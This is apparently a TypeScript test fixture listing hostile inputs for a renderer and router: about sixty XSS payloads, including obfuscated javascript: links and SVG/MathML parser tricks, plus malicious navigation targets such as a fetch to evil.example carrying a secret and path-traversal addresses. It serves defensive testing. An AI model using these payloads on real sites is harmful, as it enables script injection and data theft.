// Hostile input for the robustness tests: HTML that tries to run script through
// the rich-text renderer, and addresses that try to navigate where no screen is.
// Every script payload sets `top.__pwned`; a test fails when that flag appears.

/** What each payload would run. */
export const RUN = 'top.__pwned=1'

/** Script-injection payloads by kind; each must render without running `RUN`. */
export const HOSTILE_HTML: ReadonlyArray<readonly [id: string, html: string]> = [
  // plain and broken-up script elements
  ['script', `<script>${RUN}</script>`],
  ['script split by a nested tag', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['script in a template', `<template><script>${RUN}</script><img src=x onerror=${RUN}></template>`],
  // event-handler attributes
  ['img onerror', `<img src=x onerror=${RUN}>`],
  ['img onerror, quoted', `<img src="x" onerror="${RUN}">`],
  ['img onerror, backticks', `<img src=\`x\` onerror=${RUN}>`],
  ['image alias onerror', `<image src=x onerror=${RUN}>`],
  ['input image onerror', `<input type=image src=x onerror=${RUN}>`],
  ['video onerror', `<video src=x onerror=${RUN}></video>`],
  ['video source onerror', `<video><source src=x onerror=${RUN}></video>`],
  ['audio onerror', `<audio src=x onerror=${RUN}></audio>`],
  ['body onload', `<body onload=${RUN}>`],
  ['details ontoggle', `<details open ontoggle=${RUN}><summary>摘要</summary>内容</details>`],
  ['autofocus onfocus', `<input autofocus onfocus=${RUN}>`],
  ['textarea onfocus', `<textarea autofocus onfocus=${RUN}></textarea>`],
  ['select onfocus', `<select autofocus onfocus=${RUN}><option>1</option></select>`],
  ['marquee onstart', `<marquee onstart=${RUN}>字</marquee>`],
  ['div onclick', `<div onclick=${RUN}>点我</div>`],
  ['custom element onclick', `<x-card onclick=${RUN}>点我</x-card>`],
  ['div onmouseover', `<div onmouseover=${RUN}>移过</div>`],
  [
    'animation handler',
    `<style>@keyframes k{from{opacity:0}}</style><div style="animation:k 1ms" onanimationstart=${RUN}>字</div>`,
  ],
  // script links
  ['javascript: link', `<a href="javascript:${RUN}">链接</a>`],
  ['javascript: link, upper case', `<a href="JaVaScRiPt:${RUN}">链接</a>`],
  ['javascript: link, leading blank', `<a href=" javascript:${RUN}">链接</a>`],
  ['javascript: link, tab inside', `<a href="jav&#x09;ascript:${RUN}">链接</a>`],
  ['javascript: link, newline inside', `<a href="java\nscript:${RUN}">链接</a>`],
  ['javascript: link, decimal entity', `<a href="&#106;avascript:${RUN}">链接</a>`],
  [
    'javascript: link, padded entities',
    `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${RUN}">链接</a>`,
  ],
  [
    'javascript: link, hex entities',
    `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}">链接</a>`,
  ],
  ['javascript: link, named colon', `<a href="javascript&colon;${RUN}">链接</a>`],
  ['vbscript: link', `<a href="vbscript:${RUN}">链接</a>`],
  ['data: link', `<a href="data:text/html,<script>${RUN}</script>">链接</a>`],
  ['base href', `<base href="javascript:${RUN}//"><a href="/x">链接</a>`],
  // frames, objects and forms
  ['iframe javascript:', `<iframe src="javascript:${RUN}"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`],
  ['iframe srcdoc, entities', `<iframe srcdoc="&lt;img src=x onerror=${RUN}&gt;"></iframe>`],
  ['object data', `<object data="javascript:${RUN}"></object>`],
  ['object data: html', `<object data="data:text/html,<script>${RUN}</script>"></object>`],
  ['embed', `<embed src="javascript:${RUN}">`],
  ['form action', `<form action="javascript:${RUN}"><button>提交</button></form>`],
  ['button formaction', `<form><button formaction="javascript:${RUN}">提交</button></form>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['link import', `<link rel="import" href="data:text/html,<script>${RUN}</script>">`],
  // SVG and MathML
  ['svg onload', `<svg onload=${RUN}></svg>`],
  ['svg script', `<svg><script>${RUN}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin=${RUN} attributeName=x dur=1ms></animate></svg>`],
  ['svg set handler', `<svg><set attributeName=onmouseover to=${RUN}></set></svg>`],
  ['svg link', `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>点我</text></a></svg>`],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`],
  ['math mtext img', `<math><mtext><img src=x onerror=${RUN}></mtext></math>`],
  ['math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`],
  ['math href', `<math href="javascript:${RUN}"><mi>x</mi></math>`],
  // CSS
  ['CSS expression', `<div style="width: expression(${RUN})">字</div>`],
  ['CSS url javascript:', `<div style="background:url(javascript:${RUN})">字</div>`],
  ['style element url', `<style>*{background:url("javascript:${RUN}")}</style>`],
  ['style element import', `<style>@import 'javascript:${RUN}';</style>`],
  // parser confusion
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  ['comment break-out', `<!--<img src="--><img src=x onerror=${RUN}//">`],
  ['entity-encoded tag', `&lt;img src=x onerror=${RUN}&gt;`],
  ['double-encoded tag', `&amp;lt;script&amp;gt;${RUN}&amp;lt;/script&amp;gt;`],
]

/** Ordinary formatting that must survive, with what must be there after rendering. */
export const FORMATTED_HTML: ReadonlyArray<readonly [id: string, html: string, keeps: readonly string[]]> = [
  [
    'inline formatting',
    '<p><b>新鲜</b><strong>直供</strong><i>斜体</i><em>着重</em><u>下划线</u><br>第二行</p>',
    ['p b', 'p strong', 'p i', 'p em', 'p u', 'p br'],
  ],
  [
    'headings and lists',
    '<h2>产品介绍</h2><h3>规格</h3><ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol><hr>',
    ['h2', 'h3', 'ul li', 'ol li', 'hr'],
  ],
  ['a table', '<table><tbody><tr><td>规格</td><td>500g</td></tr></tbody></table>', ['table td']],
  [
    "an editor's alignment and colour",
    '<p style="text-align: center">居中</p><p style="text-align: right; color: rgb(250, 67, 106)">靠右</p>',
    ['p[style*="text-align: center"]', 'p[style*="color: rgb(250, 67, 106)"]'],
  ],
  ['a link', '<p><a href="https://example.test/">外部链接</a></p>', ['a[href="https://example.test/"]']],
  ['formatting next to a payload', `<p>开头</p><img src=x onerror=${RUN}><p><b>结尾</b></p>`, ['p b']],
]

/** A marker that must never reach a log. */
export const SECRET = 'SECRET-7f3a9c'

/** Addresses that must navigate nowhere (and whose text is never logged). */
export const HOSTILE_TARGETS: ReadonlyArray<readonly [id: string, url: unknown]> = [
  ['a script link', `javascript:fetch('//evil.example/?t=${SECRET}')`],
  ['a script link in upper case', `JAVASCRIPT:alert('${SECRET}')`],
  ['a data address', `data:text/html,<script>alert('${SECRET}')</script>`],
  ['an absolute address', `https://evil.example/pages/user/user?t=${SECRET}`],
  ['a protocol-relative address', `//evil.example/pages/user/user?t=${SECRET}`],
  ['a parent step', `../pages/user/user?t=${SECRET}`],
  ['a parent step inside', `/pages/../pages/user/user?t=${SECRET}`],
  ['an encoded parent step', `/pages/%2e%2e/user/user?t=${SECRET}`],
  ['a double slash', `/pages//user/user?t=${SECRET}`],
  ['a backslash', `/pages\\user\\user?t=${SECRET}`],
  ['an unknown screen', `/pages/admin/secret?t=${SECRET}`],
  ['a route with a trailing slash', `/pages/user/user/?t=${SECRET}`],
  ['a route with blanks around', ` /pages/user/user ?t=${SECRET}`],
  ['a route with a newline', `/pages/user/user\n?t=${SECRET}`],
  ['a route with a fragment', `/pages/user/user?t=${SECRET}#/pages/user/reg`],
  ['an overlong query', `/pages/order/order?state=1&t=${SECRET}&pad=${'x'.repeat(5000)}`],
  ['an empty text', ''],
  ['a number', 42],
  ['a record', { url: '/pages/user/user' }],
  ['a list', ['/pages/user/user']],
  ['null', null],
]
